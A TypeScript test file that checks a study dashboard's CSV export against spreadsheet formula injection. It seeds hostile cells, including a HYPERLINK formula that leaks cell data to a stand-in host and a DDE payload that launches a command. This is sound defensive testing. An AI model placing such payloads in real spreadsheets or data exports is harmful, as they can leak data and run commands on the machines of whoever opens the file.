import { parse } from 'csv-parse/sync';
import { unzipSync } from 'fflate';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { addStaffAccount } from '../auth/staff-accounts.js';
import {
  call,
  registration,
  startTestServer,
  surveyRecord,
  type TestServer,
} from '../testing/test-server.js';

const HYPERLINK = '=HYPERLINK("http://x.example/?leak="&A2,"click")';
const DDE = "+cmd|' /C calc'!A0";
const STAFF = { email: 'lead@example.org', password: 'a long staff password' };

/** What a hostile participant can put into each kind of cell: profile, answers, keys, free-text times, drinks. */
const hostileRecords = [
  surveyRecord({
    surveyTitle: 'Sv7',
    timeCompleted: '@SUM(1)',
    timeStarted: '-2+3',
    data: { [HYPERLINK]: 'key as header', note: DDE, tab: '\t=1', cr: '\r=1', minus: '-1', count: -3 },
    pageStamps: { '=page1StartedTime': '=NOW()' },
  }),
  surveyRecord({
    surveyTitle: 'Sv6',
    timeCompleted: '2026-12-02T06:30:00.000Z',
    data: { drinks: [{ type: '=1+1', time: '@now', isOld: '+1' }] },
  }),
];

const FORMULA_START = /^[=+\-@\t\r]/;
/** What a spreadsheet reads as a plain number: safe, and never changed. */
const NUMBER = /^-?\d+(\.\d+)?$/;

describe('the dashboard’s export zip and spreadsheet formulas', () => {
  let server: TestServer;
  let token: string;
  const download = async (query: string) => {
    const response = await fetch(`${server.baseUrl}/study/api/export.zip${query}`, {
      headers: { authorization: `Bearer ${token}` },
    });
    expect(response.status).toBe(200);
    const files = unzipSync(new Uint8Array(await response.arrayBuffer()));
    const text = (name: string) => new TextDecoder().decode(files[name]);
    const csvs = Object.keys(files).filter((name) => name.endsWith('.csv'));
    return { text, cells: csvs.flatMap((name) => (parse(text(name)) as string[][]).flat()), csvs };
  };

  beforeAll(async () => {
    server = await startTestServer('sqlite', { studyTimeZone: 'America/New_York' });
    await addStaffAccount(server.app.nightwise.database.db, STAFF.email, STAFF.password);
    token = (
      (await call(server.baseUrl, 'POST', '/study/api/login', { body: STAFF })).body as { token: string }
    ).token;
    const user = await call(server.baseUrl, 'POST', '/tallyline/user/', {
      body: registration({ subjectId: 1001, email: '1001', firstName: HYPERLINK }),
    });
    const { _id, token: participantToken } = user.body as { _id: string; token: string };
    const upload = await call(server.baseUrl, 'POST', `/tallyline/user/${_id}/svData`, {
      body: hostileRecords,
      token: participantToken,
    });
    expect(upload.status).toBe(200);
  });
  afterAll(() => server?.close());

  it('is excel-safe by default: no cell of any file, headers and codebook included, starts a formula', async () => {
    const { text, cells, csvs } = await download('?kind=identifiable');
    expect(csvs).toEqual(expect.arrayContaining(['codebook.csv', 'drinks.csv', 'page_times.csv']));
    expect(cells.filter((cell) => FORMULA_START.test(cell) && !NUMBER.test(cell))).toEqual([]);
    // Kept, and readable as what was typed.
    for (const typed of [HYPERLINK, DDE, '@SUM(1)', '-2+3', '=1+1', '=NOW()', '\t=1', '-1'])
      expect(cells).toContain(`'${typed}`);
    expect(text('survey-Sv7.csv').split('\r\n')[0]).toContain(`"'${HYPERLINK.replaceAll('"', '""')}"`);
    expect(text('codebook.csv')).toContain(`'${HYPERLINK.slice(0, 12)}`);
    // A number stays a number.
    expect(cells).toContain('-3');
    expect(text('README.txt')).toMatch(/Cells: +excel-safe/);
  });

  it('gives the cells unchanged when staff ask for them, and says so', async () => {
    const { text, cells } = await download('?kind=identifiable&cells=unchanged');
    for (const typed of [HYPERLINK, DDE, '@SUM(1)', '=1+1']) expect(cells).toContain(typed);
    expect(text('README.txt')).toMatch(/Cells: +unchanged/);
  });

  it('refuses an unknown choice of cells', async () => {
    const reply = await call(server.baseUrl, 'GET', '/study/api/export.zip?cells=raw', { token });
    expect(reply.status).toBe(400);
  });
});
